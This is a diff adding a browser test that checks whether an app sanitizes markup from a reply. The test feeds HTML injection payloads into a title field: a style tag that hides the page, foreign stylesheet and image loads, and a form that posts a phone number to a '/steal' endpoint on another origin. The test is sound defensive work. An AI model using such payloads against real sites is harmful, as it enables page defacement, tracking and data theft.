@@ -150,3 +150,38 @@ describe('offline', () => {
     expect(new URL(session.page.url()).hash).toBe(`#${SCREEN}`);
   });
 });
+
+describe('markup from a reply', () => {
+  it('cannot restyle the app, post elsewhere or fetch from another origin', async () => {
+    const foreign = session.server.origin.replace('127.0.0.1', 'localhost');
+    const requested: string[] = [];
+    session.context.on('request', (request) => requested.push(request.url()));
+    await openScreen();
+    const attack = [
+      '<style>body { display: none }</style>',
+      `<link rel="stylesheet" href="${foreign}/app.css">`,
+      `<form class="steal" action="${foreign}/steal" method="post"><input name="cell" value="5550100001"></form>`,
+      `<form class="own"><button class="elsewhere" formaction="${foreign}/steal">Send</button></form>`,
+      `<img class="pixel" src="${foreign}/pixel.gif">`,
+      `<img class="pixels" src="/own.gif" srcset="${foreign}/pixel2x.gif 2x">`,
+      `<span class="backdrop" style="background-image: url('${foreign}/backdrop.png')">b</span>`,
+      `<picture><source srcset="${foreign}/wide.png"><img class="picture" src="/own-picture.gif"></picture>`,
+      '<b class="kept" style="color: rgb(255, 0, 0)">kept</b><img class="own" src="/own.gif">',
+    ].join('');
+    await session.page.locator('.title').fill(attack);
+    await session.page.locator('.save').click();
+    await expect.poll(() => session.page.locator('#notice .kept').count()).toBe(1);
+    // The page's own images are fetched once the markup is in; by then a foreign one would have been too.
+    await expect.poll(() => requested.some((url) => url.endsWith('/own.gif'))).toBe(true);
+    await expect.poll(() => requested.some((url) => url.endsWith('/own-picture.gif'))).toBe(true);
+
+    const notice = session.page.locator('#notice');
+    expect(await notice.locator('style, link, form.steal, img.pixel, source, img.pixels').count()).toBe(0);
+    expect(await notice.locator('.elsewhere').getAttribute('formaction')).toBeNull();
+    expect(await notice.locator('.backdrop').getAttribute('style')).toBeNull();
+    expect(await notice.locator('.kept').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(255, 0, 0)');
+    expect(await session.page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
+    expect(await session.page.locator('.add-event h2').isVisible()).toBe(true);
+    expect(requested.filter((url) => url.startsWith(foreign))).toEqual([]);
+  });
+});
